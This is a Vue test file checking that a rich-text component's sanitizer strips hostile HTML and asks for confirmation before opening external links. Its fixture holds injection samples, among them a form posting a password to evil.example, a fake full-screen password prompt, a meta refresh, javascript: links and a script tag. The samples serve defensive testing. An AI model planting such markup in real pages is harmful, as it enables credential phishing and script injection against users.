/*
 * Mounts the rich text component in the document and checks two things: what survives sanitizing,
 * and what a tap on a surviving link does. The first group renders one hostile sample and compares
 * the remaining elements, styles and addresses with exact lists. The second swaps in a browser
 * service that records addresses, sends real DOM events to the links and answers the confirmation
 * through the fake dialogs. The mounted wrapper is shared, so each render replaces the one before
 * it.
 */
import { flushPromises, mount, type VueWrapper } from '@vue/test-utils'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { setBrowser, webBrowser, type BrowserService } from '@/platform/browser'
import { dialogs } from '@/platform/dialogs'
import type { FakeDialogs } from '@/test/fakes'
import RichText from './RichText.vue'

// Text a hostile or careless editor could put in front of the staff.
const HOSTILE = `
<STYLE>body { display: none } .page { background: red }</STYLE>
<style>* { color: red !important }</style>
<link rel="stylesheet" href="data:text/css,body{display:none}">
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<base href="https://evil.example/">
<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"></form>
<iframe src="about:blank" width="375" height="812"></iframe>
<object data="https://evil.example/x"></object><embed src="https://evil.example/x">
<dialog open>弹窗</dialog>
<div popover>浮层</div>
<div id="fake" class="page van-overlay" style="position: fixed; inset: 0; z-index: 9999; color: #e00; font-weight: bold; background: url(https://evil.example/x.png)">系统升级，请重新输入密码</div>
<P STYLE="POSITION: FIXED; TOP: 0; Z-INDEX: 10; TEXT-ALIGN: CENTER; TRANSFORM: translateY(-100px)">大写</P>
<span style="color: red; position:absolute !important; margin-top: 4px !important; color: expression(alert(1)); font-size: 16px">文字</span>
<IMG SRC="https://cdn.example/big.png" WIDTH="2000" HEIGHT="1500" STYLE="WIDTH: 2000PX; HEIGHT: 1500PX; POSITION: ABSOLUTE">
<p>正文<a href="https://example.com/a?b=1">外部链接</a></p>
<a href="JAVASCRIPT:alert(1)">脚本</a><a href="/pages/index/index">站内</a><a href="#/users/setting/index">井号</a>
<a href="tel:400-820-1234">电话</a><a href="mailto:a@example.com">邮件</a><a href="ftp://example.com/x">文件</a>
<script>alert(1)</script>`

let wrapper: VueWrapper | undefined
afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
})

const render = (html: unknown) => {
  // A test may render twice; unmounting first leaves one box in the document, and the hook above
  // removes the last one.
  wrapper?.unmount()
  wrapper = mount(RichText, { props: { html }, attachTo: document.body })
  return wrapper.find('.rich-text').element as HTMLElement
}

describe('what the sanitizer leaves of hostile text', () => {
  it('should drop every element that restyles, loads or navigates, keeping the text around them', () => {
    const box = render(HOSTILE)
    // The tag is passed as the assertion's message, so a failure names the element that got
    // through.
    for (const tag of ['style', 'link', 'meta', 'base', 'form', 'iframe', 'object', 'embed', 'dialog', 'script', 'svg'])
      expect(box.querySelectorAll(tag), tag).toHaveLength(0)
    // A kept class or id would let the text pick up the app's own styles, as the div with `page
    // van-overlay` tries to.
    expect(box.querySelectorAll('[popover], [id], [class], [name]')).toHaveLength(0)
    // The overlay div loses its attributes but keeps its words, whereas a style element goes
    // together with its content.
    expect(box.textContent).toContain('系统升级，请重新输入密码')
    expect(box.textContent).not.toContain('display: none')
  })

  it('should keep only the text styles of style attributes, in any letter case', () => {
    const box = render(HOSTILE)
    const styles = [...box.querySelectorAll('[style]')].map((el) => el.getAttribute('style'))
    // Declarations are filtered one by one. In the span, `position` goes, `margin-top` stays
    // without its `!important`, and the second `color` is dropped for its expression, so the first
    // one, red, remains. Property names come out in lower case while values keep theirs, hence
    // `CENTER`.
    expect(styles).toEqual(['color: #e00; font-weight: bold', 'text-align: CENTER', 'color: red; margin-top: 4px; font-size: 16px'])
    // The oversized picture keeps its attributes (which the stylesheet overrides) but none of its style.
    const img = box.querySelector('img')!
    expect(img.hasAttribute('style')).toBe(false)
    expect(img.getAttribute('src')).toBe('https://cdn.example/big.png')
  })

  it('should keep links only to web, mail and phone addresses', () => {
    const box = render(HOSTILE)
    // Reads the raw attribute, because the `href` property would resolve a relative address
    // against the page. Null means the address was removed and the link's text stayed.
    const links = [...box.querySelectorAll('a')].map((a) => [a.textContent, a.getAttribute('href')])
    expect(links).toEqual([
      ['外部链接', 'https://example.com/a?b=1'],
      ['脚本', null],
      ['站内', null],
      ['井号', null],
      ['电话', 'tel:400-820-1234'],
      ['邮件', 'mailto:a@example.com'],
      ['文件', null],
    ])
  })

  // The object holds markup in a field, but only a string counts as text; nothing is unpacked from
  // it.
  it.each([[undefined], [null], [42], [{ content: '<b>x</b>' }]])('should draw nothing for a non-text value %j', (value) => {
    expect(render(value).innerHTML).toBe('')
  })
})

describe('tapping a link', () => {
  let opened: string[]
  // Reads `opened` when called, so it writes to the fresh array each test starts with.
  const fakeBrowser: BrowserService = {
    async open(url) {
      opened.push(url)
    },
  }
  beforeEach(() => {
    opened = []
    setBrowser(fakeBrowser)
  })
  // The browser service is shared module state, so the web one is put back for whatever runs next.
  afterEach(() => setBrowser(webBrowser))

  const tap = (el: Element) => {
    // Without `cancelable` the event could not be prevented and `defaultPrevented` would stay
    // false; without `bubbles` a handler on an enclosing element would not hear it.
    const ev = new MouseEvent('click', { bubbles: true, cancelable: true })
    el.dispatchEvent(ev)
    return ev
  }
  const fake = () => dialogs as FakeDialogs

  it('should ask first and open the address outside the app only on confirm', async () => {
    const box = render('<p><a href="https://example.com/a?b=1"><b>外部链接</b></a></p>')
    // The tap lands on the bold text inside the link, so the handler has to find the link around
    // its target.
    const ev = tap(box.querySelector('b')!)
    // Checked before the question is answered: the browser's own navigation must be stopped during
    // the event, as it cannot be stopped later.
    expect(ev.defaultPrevented).toBe(true)
    expect(fake().modals).toHaveLength(1)
    expect(fake().modals[0]).toMatchObject({
      title: '提示',
      content: '即将离开应用，打开外部链接：https://example.com/a?b=1',
      confirmText: '打开',
      cancelText: '取消',
    })
    // A second tap while the question stands asks nothing more.
    tap(box.querySelector('a')!)
    expect(fake().modals).toHaveLength(1)
    fake().modals[0].answer(true)
    await flushPromises()
    expect(opened).toEqual(['https://example.com/a?b=1'])
  })

  it.each([
    ['cancel', (m: FakeDialogs) => m.modals[0].answer(false)],
    ['back', (m: FakeDialogs) => m.modals[0].dismiss()],
  ])('should open nothing after %s', async (_, close) => {
    const box = render('<a href="tel:400-820-1234">电话</a>')
    tap(box.querySelector('a')!)
    close(fake())
    await flushPromises()
    expect(opened).toEqual([])
    // And it asks again on the next tap.
    tap(box.querySelector('a')!)
    // An answered question stays in the list, so 2 means one new question.
    expect(fake().modals).toHaveLength(2)
  })

  it('should neither navigate nor ask for a link whose address was dropped', async () => {
    const box = render('<a href="javascript:alert(1)">脚本</a><a href="#/pages/index/index">井号</a>')
    const evs = [...box.querySelectorAll('a')].map(tap)
    // An anchor without an `href` has no navigation to prevent, so the event is left alone.
    expect(evs.map((e) => e.defaultPrevented)).toEqual([false, false])
    expect(fake().modals).toHaveLength(0)
    // A middle click on a kept link opens no tab of the browser either.
    const kept = render('<a href="https://example.com/">x</a>')
    // Browsers report a middle click as `auxclick`, not `click`, so a listener for `click` alone
    // would miss it.
    const aux = new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 1 })
    kept.querySelector('a')!.dispatchEvent(aux)
    expect(aux.defaultPrevented).toBe(true)
    expect(fake().modals).toHaveLength(0)
  })
})
